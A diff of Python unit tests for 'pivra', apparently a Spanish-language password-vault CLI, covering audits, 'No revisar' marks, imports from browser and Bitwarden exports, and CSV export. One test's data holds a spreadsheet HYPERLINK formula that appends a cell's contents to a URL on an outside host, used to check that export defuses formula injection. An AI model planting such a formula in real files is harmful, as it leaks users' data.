@@ -21,6 +21,7 @@ import time
 import unittest
 
 sys.path.insert(0, os.path.join(os.path.dirname(__file__), "..", "..", "tools"))
+import pivra_review_marks as marks  # noqa: E402
 import pivra_vault as pv  # noqa: E402
 
 CLI = None
@@ -290,10 +291,14 @@ class CliTest(unittest.TestCase):
         self.assertEqual(result.returncode, 0, result.stderr)
         lines = [json.loads(line) for line in result.stdout.decode().splitlines()]
         self.assertEqual([(x["index"], x["problems"]) for x in lines],
-                         [(1, ["reused"]), (2, ["reused", "old"]), (3, ["empty"]),
-                          (4, ["weak"]), (5, ["weak"])])
-        self.assertEqual(list(lines[0].keys()),
+                         [(1, ["reused"]), (2, ["reused", "old"]),
+                          (3, ["empty", "unreadable_date"]), (4, ["weak", "unreadable_date"]),
+                          (5, ["weak"])])
+        self.assertEqual(list(lines[0].keys()), ["index", "servicio", "usuario", "problems",
+                                                 "guesses_log10", "reused_group"])
+        self.assertEqual(list(lines[2].keys()),
                          ["index", "servicio", "usuario", "problems", "guesses_log10"])
+        self.assertEqual([x.get("reused_group") for x in lines], [1, 1, None, None, None])
         self.assertEqual((lines[0]["servicio"], lines[0]["usuario"]), ("Facebook", "anita"))
         self.assertEqual(lines[4]["servicio"], {"base64": "/xtbMkogc2l0aW8="})
         self.assertEqual(lines[2]["guesses_log10"], 0)
@@ -311,12 +316,19 @@ class CliTest(unittest.TestCase):
         self.assertEqual(result.returncode, 0, result.stderr)
         text = result.stdout.decode()
         self.assertIn("Entradas revisadas: 6", text)
-        self.assertIn("vacías: 1   débiles: 2   repetidas: 2   antiguas: 1", text)
+        self.assertIn("Con problemas: 5\n", text)
+        self.assertIn("vacías: 1   débiles: 2   repetidas: 2   antiguas: 1   fecha ilegible: 2",
+                      text)
+        self.assertNotIn("No revisar", text)
         table = text.splitlines()[text.splitlines().index("") + 2:]
-        self.assertEqual(len(table), 5)
+        self.assertEqual(len(table), 8)
         self.assertTrue(table[1].startswith("  2  Twitter"), table[1])
         self.assertTrue(table[1].endswith("repetida en 2 entradas, antigua (más de 2 años)"))
-        self.assertTrue(table[2].endswith("contraseña vacía"))
+        self.assertTrue(table[2].endswith("contraseña vacía, fecha ilegible"))
+        self.assertTrue(table[3].endswith("débil, fecha ilegible"))
+        # The groups of rows that share a password, never the password.
+        self.assertEqual(table[5:], ["", "Contraseñas repetidas, por grupos de entradas (#):",
+                                     "  grupo 1 (2): 1, 2"])
         # No byte of the service's terminal escape reaches the terminal.
         self.assertNotIn(b"\x1b", result.stdout)
         for row in rows[:-1]:
@@ -328,6 +340,42 @@ class CliTest(unittest.TestCase):
         self.assertIn("Ningún problema", result.stdout.decode())
         self.assertEqual(self.run_cli("audit", "bea", "--format", "jsonl").stdout, b"")
 
+    def test_audit_leaves_out_entries_marked_not_to_review(self):
+        rows = self.audit_rows()
+        folder = self.add_user("ana", rows)
+        path = os.path.join(folder, "norevisar.dat")
+
+        def mark(entries, password=PASSWORD):
+            with open(path, "wb") as f:
+                f.write(marks.marks_file([(r.fields, r.imagen) for r in entries],
+                                         password=password.encode()))
+
+        # Facebook (reused) and Paypal (empty, unreadable date) marked; the
+        # Hotmail mark was made before its password changed.
+        edited = pv.Row(dict(rows[4].fields, password=b"otra"), imagen=rows[4].imagen)
+        mark([rows[1], rows[3], edited])
+        before = self.snapshot()
+        result = self.run_cli("audit", "ana", "--format", "jsonl")
+        self.assertEqual(result.returncode, 0, result.stderr)
+        lines = [json.loads(line) for line in result.stdout.decode().splitlines()]
+        self.assertEqual([(x["index"], x["problems"], x.get("reused_group")) for x in lines],
+                         [(2, ["reused", "old"], 1), (4, ["weak", "unreadable_date"], None),
+                          (5, ["weak"], None)])
+        text = self.run_cli("audit", "ana").stdout.decode()
+        self.assertIn("Marcadas «No revisar» (ni se cuentan ni se muestran): 2\n", text)
+        self.assertIn("Con problemas: 3\n", text)
+        self.assertIn("vacías: 0   débiles: 2   repetidas: 1   antiguas: 1   fecha ilegible: 1",
+                      text)
+        self.assertIn("  grupo 1 (2): 1, 2", text)
+        self.assertNotIn("Facebook", text)
+        self.assertEqual(self.snapshot(), before)  # the audit writes nothing
+
+        # Marks under another master password are no marks.
+        mark([rows[1], rows[3]], password="otra clave")
+        result = self.run_cli("audit", "ana", "--format", "jsonl")
+        self.assertEqual([json.loads(x)["index"] for x in result.stdout.decode().splitlines()],
+                         [1, 2, 3, 4, 5])
+
     def test_audit_backup_and_failures(self):
         folder = self.add_user("ana", self.audit_rows()[:1])
         with open(os.path.join(folder, "bak", "vst.datc"), "wb") as f:
@@ -335,7 +383,7 @@ class CliTest(unittest.TestCase):
         result = self.run_cli("audit", "ana", "--backup", "--format", "jsonl")
         self.assertEqual(result.returncode, 0, result.stderr)
         self.assertEqual([json.loads(x)["problems"] for x in result.stdout.decode().splitlines()],
-                         [["empty"]])
+                         [["empty", "unreadable_date"]])
         damaged = self.add_user("rota")
         with open(os.path.join(damaged, "vst.datc"), "wb") as f:
             f.write(pv.rc4_chunked(b"EVT\x02 X\0\0\0\0", PASSWORD.encode()))
@@ -583,6 +631,136 @@ class CliTest(unittest.TestCase):
         self.assertEqual(result.returncode, 2, result.stderr)
         self.assertEqual(result.stdout, b"")
         self.assertIn("--config", result.stderr.decode())
+
+
+FIXTURES = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "fixtures", "interop")
+
+
+class ImportFormatsTest(unittest.TestCase):
+    """Formats told from the file, entries already there, files that are no
+    files, and the plain CSV that spreadsheets open."""
+
+    setUp = CliTest.setUp
+    tearDown = CliTest.tearDown
+    add_user = CliTest.add_user
+    run_cli = CliTest.run_cli
+    snapshot = CliTest.snapshot
+
+    def vault(self, folder):
+        with open(os.path.join(folder, "vst.datc"), "rb") as f:
+            return pv.decrypt_vault(f.read(), PASSWORD.encode())
+
+    def test_the_format_is_told_from_the_file(self):
+        today = datetime.date.today().strftime("%d/%m/%Y").encode()
+        cases = [
+            ("firefox_logins.csv", "firefox-csv", 4, (b"router.example", b"admin")),
+            ("chrome_passwords_note.csv", "chrome-csv", 2, (b"viejo.example", b"\xf1and\xfa")),
+            ("bitwarden.csv", "bitwarden-csv", 3, (b"Twitter", b"@ana")),
+            ("bitwarden.json", "bitwarden-json", 2, (b"Instagram", b"ana.ig")),
+        ]
+        for number, (name, fmt, count, (servicio, usuario)) in enumerate(cases):
+            with self.subTest(name):
+                folder = self.add_user("u%d" % number)
+                result = self.run_cli("import", "u%d" % number, os.path.join(FIXTURES, name))
+                self.assertEqual(result.returncode, 0, result.stderr)
+                stderr = result.stderr.decode()
+                self.assertIn("%d entradas importadas (%s)" % (count, fmt), stderr)
+                rows = self.vault(folder)
+                self.assertEqual(len(rows), count)
+                self.assertIn((servicio, usuario),
+                              [(r.fields["servicio"], r.fields["usuario"]) for r in rows])
+                self.assertNotIn(b"qz7", result.stdout + result.stderr)
+        # Bitwarden's other items and what has no place are told, not imported.
+        result = self.run_cli("import", "u3", os.path.join(FIXTURES, "bitwarden.json"),
+                              "--duplicados")
+        self.assertIn("1 nota segura, 1 tarjeta, 1 identidad, 1 clave SSH", result.stderr.decode())
+        self.assertIn("1 entrada tenía llaves de acceso", result.stderr.decode())
+        # A date from a file without dates is the day of the import.
+        self.assertEqual(self.vault(os.path.join(self.config, "users", "u1"))[0].fields["creado"],
+                         today)
+
+    def test_an_encrypted_bitwarden_export_or_an_unknown_file_changes_nothing(self):
+        self.add_user("ana", make_rows())
+        unknown = os.path.join(self.dir, "tabla.csv")
+        with open(unknown, "w") as f:
+            f.write("a,b,c\n1,2,3\n")
+        before = self.snapshot()
+        cases = [
+            ((os.path.join(FIXTURES, "bitwarden_encrypted.json"),), "exportación cifrada"),
+            ((unknown,), "no se reconoce el formato"),
+            ((os.path.join(FIXTURES, "bitwarden.csv"), "--format", "chrome-csv"),
+             "falta la columna \"url\""),
+        ]
+        for args, said in cases:
+            with self.subTest(args=args):
+                result = self.run_cli("import", "ana", *args)
+                self.assertEqual(result.returncode, 2, result.stderr)
+                self.assertIn(said, result.stderr.decode())
+        after = self.snapshot()
+        after.pop(os.path.join(self.config, "users", "ana", "pivra.lock"), None)
+        self.assertEqual(after, before)
+
+    def test_entries_already_in_the_vault_are_skipped_unless_duplicados(self):
+        folder = self.add_user("ana", make_rows())
+        exported = os.path.join(self.dir, "todo.jsonl")
+        self.assertEqual(self.run_cli("export", "ana", "-o", exported).returncode, 0)
+        # The same entries with other dates, first columns and icons are the same entries.
+        with open(exported) as f:
+            lines = [json.loads(line) for line in f]
+        for line in lines:
+            line.update(creado="01/01/2001", columna0="otra", imagen=5)
+        lines.append(dict(lines[0], password="distinta"))
+        with open(exported, "w") as f:
+            f.write("".join(json.dumps(line) + "\n" for line in lines))
+        before = self.snapshot()
+        result = self.run_cli("import", "ana", exported)
+        self.assertEqual(result.returncode, 0, result.stderr)
+        self.assertIn("1 entradas importadas", result.stderr.decode())
+        self.assertIn("3 entradas ya estaban en la bóveda", result.stderr.decode())
+        rows = self.vault(folder)
+        self.assertEqual([r.fields["password"] for r in rows[3:]], [b"distinta"])
+        # Again: nothing is new, nothing is written.
+        before = self.snapshot()
+        result = self.run_cli("import", "ana", exported)
+        self.assertIn("0 entradas importadas", result.stderr.decode())
+        self.assertEqual(self.snapshot(), before)
+        result = self.run_cli("import", "ana", exported, "--duplicados")
+        self.assertIn("4 entradas importadas", result.stderr.decode())
+        self.assertEqual(len(self.vault(folder)), 8)
+
+    def test_only_a_regular_file_is_read(self):
+        self.add_user("ana", make_rows())
+        # Outside the folder the snapshot reads: opening a FIFO waits for a writer.
+        elsewhere = tempfile.mkdtemp(prefix="pivra-cli-fifo-")
+        self.addCleanup(shutil.rmtree, elsewhere)
+        fifo = os.path.join(elsewhere, "tubo")
+        os.mkfifo(fifo)
+        before = self.snapshot()
+        for path in (fifo, "/dev/zero", self.dir):
+            with self.subTest(path):
+                # A reader that waited for a writer would run into the timeout.
+                result = self.run_cli("import", "ana", path)
+                self.assertEqual(result.returncode, 2, result.stderr)
+                self.assertIn("no es un archivo común", result.stderr.decode())
+        self.assertEqual(self.snapshot(), before)
+
+    def test_plain_csv_cells_are_never_formulas_but_passwords_stay_exact(self):
+        rows = [pv.Row({"servicio": b'=HYPERLINK("http://x/?"&D2,"Gmail")', "usuario": b"@ana",
+                        "password": b"-1+2", "comentarios": b"+nota", "creado": b"05/03/2024"},
+                       imagen=30),
+                pv.Row({"servicio": b"\tsitio", "usuario": b"-u", "password": b"=A1",
+                        "creado": b"05/03/2024"}, imagen=30)]
+        self.add_user("ana", rows)
+        result = self.run_cli("export", "ana", "--format", "csv")
+        self.assertEqual(result.returncode, 0, result.stderr)
+        table = list(csv.reader(io.StringIO(result.stdout.decode(), newline="")))
+        self.assertEqual(table[1][:4], ["'=HYPERLINK(\"http://x/?\"&D2,\"Gmail\")", "'@ana", "-1+2",
+                                        "'=HYPERLINK(\"http://x/?\"&D2,\"Gmail\")"])
+        self.assertTrue(table[1][4].startswith("'+nota\n"), table[1][4])
+        self.assertEqual(table[2][:3], ["'\tsitio", "'-u", "=A1"])
+        # JSON Lines, meant for Pivra, carries the texts as they are.
+        jsonl = self.run_cli("export", "ana").stdout.decode().splitlines()
+        self.assertEqual(json.loads(jsonl[0])["servicio"], '=HYPERLINK("http://x/?"&D2,"Gmail")')
 
 
 class CommandLineTest(unittest.TestCase):
